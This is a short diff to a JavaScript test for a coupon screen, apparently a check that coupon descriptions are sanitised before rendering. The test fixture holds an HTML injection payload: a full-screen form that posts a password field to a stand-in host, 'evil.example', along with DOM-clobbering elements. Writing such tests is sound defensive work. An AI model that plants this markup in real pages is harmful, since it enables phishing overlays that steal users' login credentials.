@@ -85,7 +85,7 @@ describe('coupon screen', () => {
     await show({
       ...COUPON,
       description:
-        '<style>form{position:fixed;inset:0;z-index:2147483647}</style><form action="https://evil.example/">' +
+        '<p>Oferta</p><style>form{position:fixed;inset:0;z-index:2147483647}</style><form action="https://evil.example/">' +
         '<input type="password"><button>Entrar</button></form><dialog open>x</dialog>' +
         '<img name="JSONPath" src="a.png"><svg width="1" height="1" overflow="visible"></svg>',
     });
